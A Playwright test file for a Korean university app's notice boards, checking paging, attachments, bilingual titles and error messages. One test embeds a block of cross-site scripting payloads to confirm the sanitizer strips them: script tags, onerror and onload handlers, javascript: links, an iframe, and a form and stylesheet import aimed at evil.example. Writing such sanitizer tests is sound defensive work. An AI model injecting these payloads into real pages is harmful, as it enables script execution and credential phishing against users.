// Notices as a person meets them: the boards from the main view's "more" icon, paging, a notice with its
// attachments handed to the browser, both languages and display modes; an English title that is missing;
// a notice full of hostile markup that runs nothing and restyles nothing of the app; and pictures and style
// sheets that come over https (or from the page's own server) only.

import { test, expect, expectNoAxeViolations, spoilNextAnswerOnThisPage } from './fixtures';
import { DEMO } from './demoUsers';
import { back, closeAlertIfShown, handedOver, LANGUAGES, MODES, recordHandOvers, startAs } from './internalServicesHelpers';

// The recorder is an init script, so it has to be added before startAs loads the page. It gives
// every new document an empty __opened list, and a full reload would therefore drop what was
// recorded before it.
test.beforeEach(async ({ context }) => {
  await recordHandOvers(context);
});

for (const mode of MODES) {
  // Two modes by two languages register four tests. Both values are part of the title because
  // Playwright refuses two tests of the same title in one file.
  for (const language of LANGUAGES) {
    test(`boards, pages and a notice with files (${mode}, ${language})`, async ({ page }) => {
      await startAs(page, DEMO.student, mode, language);
      await page.locator('#notice-list-div .board-more-button').click();
      const list = page.locator('#notice-list-service-div');
      await expect(list).toBeVisible();
      const rows = list.locator('.notice-list-row');
      // Waiting for the full count, not just for a visible list, makes sure the answer has been
      // drawn before the tab, text and axe checks look at it.
      await expect(rows).toHaveCount(10);
      await expect(page.locator('#notice-list-tab-0')).toHaveAttribute('aria-selected', 'true');
      await expect(page.locator('#notice-list-tab-0')).toHaveText(language === 'Kor' ? '공지사항' : 'GENERAL');
      await expect(page.locator('#notice-list-prev-button')).toBeHidden();
      if (language === 'Eng') await expect(rows.first()).toContainText('Course registration schedule');
      await expectNoAxeViolations(page, `notice list, ${mode}, ${language}`);

      await page.locator('#notice-list-next-button').click();
      await expect(page.locator('#notice-list-page-number')).toHaveText('2');
      await expect(page.locator('#notice-list-prev-button')).toBeVisible();
      // Each board keeps its own page number: tab 0 is left on page 2, tab 1 starts on 1, and
      // coming back to tab 0 shows 2 again. The last step back to page 1 is needed too, since the
      // first row is opened next and must be the newest notice.
      await page.locator('#notice-list-tab-1').click();
      await expect(page.locator('#notice-list-page-number')).toHaveText('1');
      await page.locator('#notice-list-tab-0').click();
      await expect(page.locator('#notice-list-page-number')).toHaveText('2');
      await page.locator('#notice-list-prev-button').click();
      await expect(page.locator('#notice-list-page-number')).toHaveText('1');

      // the newest general notice has two attachments and a table
      await rows.first().click();
      const contents = page.locator('#notice-contents-div');
      await expect(contents).toBeVisible();
      await expect(list).toBeHidden();
      const files = contents.locator('.notice-file-button');
      await expect(files).toHaveCount(2);
      // The file's own name stays Korean in both languages; only the words around it are
      // translated.
      await expect(files.first()).toHaveAccessibleName(language === 'Kor' ? '2학기_수강신청_일정표.pdf 다운로드하기' : 'Download 2학기_수강신청_일정표.pdf');
      // The notice body lives in a shadow root. Playwright's CSS locators reach into open shadow
      // roots, so the table is found with a plain selector.
      await expect(contents.locator('.notice-body-host table')).toBeVisible();
      await expectNoAxeViolations(page, `notice, ${mode}, ${language}`);
      await files.first().click();
      // In accessibility mode the tap only opens a question, and the address is handed over once
      // it is confirmed. Without this branch the poll below would run out of time in that mode.
      if (mode === 'accessibility-on') {
        const confirm = page.locator('#general-confirm-popup-div');
        await expect(confirm).toBeVisible();
        await expectNoAxeViolations(page, `download question, ${language}`);
        await confirm.locator('#confirm-popup-confirm-button').click();
      }
      // The hand-over may come a moment after the click, hence the poll. Comparing with a
      // one-element list also proves that one tap hands over one address, and the pattern is tied
      // to the end of the path so that host and port do not matter.
      await expect.poll(() => handedOver(page)).toEqual([expect.stringMatching(/\/web\/pages\/notices\/files\/general-10412-1$/)]);
      // The recorder keeps the address without opening it, so the file is fetched separately.
      // page.request shares the browser context's cookies, so the request goes out with the
      // signed-in session.
      const download = await page.request.get((await handedOver(page))[0] as string);
      expect(download.headers()['content-type']).toBe('application/pdf');

      await page.locator('#notice-contents-close-button').click();
      await expect(contents).toBeHidden();
      // Closing a notice opened from the list leads back to the list; it takes the header's back
      // button to reach the main view.
      await expect(list).toBeVisible();
      await expect(page.locator('#main-header-back-button')).toBeVisible();
      await back(page);
      await expect(list).toBeHidden();
      await expect(page.locator('#main-header-left-button')).toBeVisible();
    });
  }
}

test('in English a notice without an English title shows its Korean one, on the main view and when opened', async ({ page }) => {
  await startAs(page, DEMO.student, 'accessibility-off', 'Eng');
  const line = page.locator('#notice-list-body-div .notice-line-button', { hasText: '학생식당 리모델링' });
  await expect(line).toBeVisible();
  // The pattern matches only an empty title, so a count of zero means no line on the main view was
  // left blank for want of an English title.
  await expect(page.locator('#notice-list-body-div .notice-line-title', { hasText: /^$/ })).toHaveCount(0);
  // the Korean title on the English page says that it is Korean, so it is read as Korean
  await expect(line.locator('.notice-line-title')).toHaveAttribute('lang', 'ko');
  // The negated pattern passes when lang is absent or empty: an English title on the English page
  // needs no mark of its own.
  await expect(page.locator('#notice-list-body-div .notice-line-title', { hasText: 'Course registration' }).first()).not.toHaveAttribute('lang', /.+/);
  await expectNoAxeViolations(page, 'main view notices in English');
  await line.click();
  await expect(page.locator('#notice-contents-title')).toHaveText('학생식당 리모델링 공사에 따른 운영 안내');
  await expect(page.locator('#notice-contents-title')).toHaveAttribute('lang', 'ko');
  await page.locator('#notice-contents-close-button').click();
  // This notice was opened from the main view, so closing it returns there and not to the board
  // list as in the test above.
  await expect(page.locator('#main-area-body-div')).toBeVisible();
  await expect(page.locator('#main-header-switch-button')).toBeVisible();
});

test('a notice opened from the main view names no board until a list has been asked for, then the general one', async ({ page }) => {
  await startAs(page, DEMO.student, 'accessibility-off', 'Kor');
  const asked: string[] = [];
  page.on('request', (r) => {
    if (r.url().endsWith('/notice/getNoticeContent')) asked.push(new URLSearchParams(r.postData() ?? '').get('cate') ?? 'none');
  });
  const line = page.locator('#notice-list-body-div .notice-line-button').first();
  await line.click();
  await expect(page.locator('#notice-contents-div')).toBeVisible();
  await page.locator('#notice-contents-close-button').click();
  await expect(page.locator('#main-area-body-div')).toBeVisible();
  // the academic board's list, then back to the main view: its lines are still general notices
  await page.locator('#notice-list-div .board-more-button').click();
  await page.locator('#notice-list-tab-1').click();
  await expect(page.locator('#notice-list-tab-1')).toHaveAttribute('aria-selected', 'true');
  await back(page);
  await line.click();
  await expect(page.locator('#notice-contents-div')).toBeVisible();
  expect(asked).toEqual(['', 'general']);
});

test('a board that fails says so; a page past the last one says there is no more', async ({ page }) => {
  await startAs(page, DEMO.student, 'accessibility-off', 'Kor');
  await spoilNextAnswerOnThisPage(page, '/web/notice/getNoticeData', 'fail');
  await page.locator('#notice-list-div .board-more-button').click();
  await expect(page.locator('#alert-popup-body-div')).toContainText('서버로부터 데이터를 받을 수 없습니다.');
  await closeAlertIfShown(page);
  await page.locator('#notice-list-tab-3').click();
  for (let p = 2; p <= 5; p++) {
    await page.locator('#notice-list-next-button').click();
    await expect(page.locator('#notice-list-page-number')).toHaveText(String(p));
  }
  await expect(page.locator('#notice-list-empty')).toHaveText('더 이상 공지사항이 없습니다.');
  await expect(page.locator('#notice-list-next-button')).toBeHidden();
  await expectNoAxeViolations(page, 'past the last page');
});

/**
 * The active parts each try another way to run code and write their own word into __pwned, so a
 * value found there names the way that worked. The first paragraph borrows the id of the app's
 * main area, and the last one must survive, to show that ordinary text is kept.
 */
const HOSTILE = `<p id="main-area-div">안내</p>
<script>window.__pwned = 'script'</script>
<img src="x" onerror="window.__pwned = 'onerror'" alt="x">
<img src="javascript:window.__pwned='src'" alt="y">
<svg onload="window.__pwned = 'svg'"><circle r="5"></circle></svg>
<iframe srcdoc="<script>parent.__pwned='iframe'</script>"></iframe>
<a href="javascript:window.__pwned='link'" class="evil-link">눌러 보세요</a>
<form action="https://evil.example/"><input name="pw"><button>보내기</button></form>
<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red" class="overlay">덮개</div>
<style>@import url(https://evil.example/x.css); :host { position: fixed !important; inset: 0 !important; z-index: 99999 !important; } p, button, header { color: rgb(255, 0, 0) !important; } body { display: none !important; }</style>
<p class="kept">이 문단은 남습니다.</p>`;

test('a notice of hostile markup runs nothing, loads nothing but pictures and restyles nothing of the app', async ({ page }) => {
  // Posted before the app starts, so the notice is already there as the first row of its board
  // when the list is loaded. The title carries markup as well, since it is drawn apart from the
  // body.
  const posted = await page.request.post('/operator/api/notices', {
    data: { category: 'RECRUIT', title: '<img src=x onerror="window.__pwned=1">채용 안내', eTitle: '', userName: '인사팀', body: HOSTILE },
  });
  expect(posted.ok()).toBeTruthy();
  const outside: string[] = [];
  // Listening starts before startAs so that requests of the first load count too; the list is
  // compared only at the very end, after the notice has been opened, tapped and closed.
  page.on('request', (r) => {
    if (!r.url().startsWith('http://127.0.0.1')) outside.push(r.url());
  });
  await startAs(page, DEMO.staff2, 'accessibility-off', 'Kor');
  await page.locator('#notice-list-div .board-more-button').click();
  await page.locator('#notice-list-tab-3').click();
  const row = page.locator('.notice-list-row').first();
  // The tag has to appear as characters. Had the title been parsed as markup, the tag would be
  // missing from the row's text.
  await expect(row).toContainText('<img src=x onerror="window.__pwned=1">채용 안내');
  await row.click();
  const hostElement = page.locator('#notice-contents-div .notice-body-host');
  await expect(hostElement.locator('.kept')).toHaveText('이 문단은 남습니다.');
  // Handlers such as onerror fire some time after the body is drawn, so reading __pwned at once
  // could miss them.
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
  // DOM nodes cannot be passed out of the page, so the shadow root is reduced to plain lists of
  // names, addresses and rule texts, which are compared outside.
  const inside = await hostElement.evaluate((el) => {
    const root = el.shadowRoot as ShadowRoot;
    return {
      tags: Array.from(root.querySelectorAll('*')).map((e) => e.tagName.toLowerCase()),
      handlers: Array.from(root.querySelectorAll('*')).flatMap((e) => Array.from(e.attributes).map((a) => a.name)).filter((n) => n.startsWith('on')),
      links: Array.from(root.querySelectorAll('a')).map((a) => a.getAttribute('href')),
      imgs: Array.from(root.querySelectorAll('img')).map((i) => i.getAttribute('src')),
      rules: root.adoptedStyleSheets.flatMap((s) => Array.from(s.cssRules).map((r) => r.cssText)).join(' '),
    };
  });
  for (const tag of ['script', 'svg', 'iframe', 'form', 'input', 'button', 'style']) expect(inside.tags).not.toContain(tag);
  expect(inside.handlers).toEqual([]);
  // The link and both pictures stay as elements but lose their address, and getAttribute gives
  // null for a missing attribute: one null for the link, two for the pictures.
  expect(inside.links).toEqual([null]);
  expect(inside.imgs).toEqual([null, null]);
  expect(inside.rules).not.toMatch(/:host|@import/);
  // the app stays as it was: its header, its page and its own button keep their looks and their place
  await expect(page.locator('body')).toBeVisible();
  // The notice's style asks for red buttons with !important. The close button belongs to the app,
  // outside the shadow root, so that rule must not reach it.
  await expect(page.locator('#notice-contents-close-button')).not.toHaveCSS('color', 'rgb(255, 0, 0)');
  const box = await hostElement.boundingBox();
  const header = await page.locator('#main-area-header-div').boundingBox();
  // A body moved to the top of the window would start at 0. It has to start where the header ends,
  // with one pixel allowed for rounding: a header from 0 to 56 asks for more than 55.
  expect(box!.y).toBeGreaterThan(header!.y + header!.height - 1);
  // the overlay is held inside the body's box: the close button still takes the tap
  await page.locator('.evil-link').evaluate((a) => (a as HTMLElement).click());
  expect(await handedOver(page)).toEqual([]);
  await page.locator('#notice-contents-close-button').click();
  await expect(page.locator('#notice-contents-div')).toBeHidden();
  expect(outside).toEqual([]);
});

test('a notice loads its pictures and style sheets over https or from its own server only, never over plain http', async ({ page }) => {
  const OTHER = 'other.example';
  // the board's answer names pictures and sheets elsewhere, over https and over plain http
  await page.route('**/web/notice/getNoticeContent', async (route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as { notice_info: { data: string }; css_array: string[] };
    answer.notice_info.data +=
      `<p><img class="plain" src="http://pictures.${OTHER}/map.png" alt="예전 안내도"> <img class="secure" src="https://pictures.${OTHER}/map.svg" alt="새 안내도"></p>` +
      `<p class="styled" style="background-image: url('http://pictures.${OTHER}/bg.png')">꾸민 문단</p>`;
    answer.css_array = [...answer.css_array, `http://styles.${OTHER}/plain.css`, `https://styles.${OTHER}/secure.css`];
    await route.fulfill({ response, json: answer });
  });
  const asked: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes(OTHER)) asked.push(r.url());
  });
  await page.route(`https://pictures.${OTHER}/map.svg`, (route) =>
    route.fulfill({ contentType: 'image/svg+xml', body: '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="20"><rect width="40" height="20" fill="#163a70"/></svg>' }),
  );
  await page.route(`https://styles.${OTHER}/secure.css`, (route) => route.fulfill({ contentType: 'text/css', body: '.styled { color: rgb(1, 2, 3) }' }));

  await startAs(page, DEMO.student, 'accessibility-off', 'Kor');
  await page.locator('#notice-list-body-div .notice-line-button').first().click();
  const body = page.locator('#notice-contents-div .notice-body-host');
  await expect(body.locator('.styled')).toHaveText('꾸민 문단');
  const shown = await body.evaluate((el) => {
    const root = el.shadowRoot as ShadowRoot;
    const img = (c: string) => root.querySelector(`img.${c}`) as HTMLImageElement;
    return {
      plain: img('plain').getAttribute('src'),
      plainAlt: img('plain').alt,
      secure: img('secure').getAttribute('src'),
      styledColor: getComputedStyle(root.querySelector('.styled') as Element).color,
      styledBackground: (root.querySelector('.styled') as HTMLElement).getAttribute('style') ?? '',
      // the stand-in serves the page over plain http, and the board's own sheets with it: they still apply
      ownSheet: root.adoptedStyleSheets.some((sheet) => Array.from(sheet.cssRules).some((r) => r.cssText.startsWith('.se-table'))),
    };
  });
  expect(shown).toEqual({ plain: null, plainAlt: '예전 안내도', secure: `https://pictures.${OTHER}/map.svg`, styledColor: 'rgb(1, 2, 3)', styledBackground: '', ownSheet: true });
  await expect(body.locator('img.secure')).toHaveJSProperty('complete', true);
  await expectNoAxeViolations(page, 'notice with pictures from elsewhere');
  expect(asked.sort()).toEqual([`https://pictures.${OTHER}/map.svg`, `https://styles.${OTHER}/secure.css`]);
});
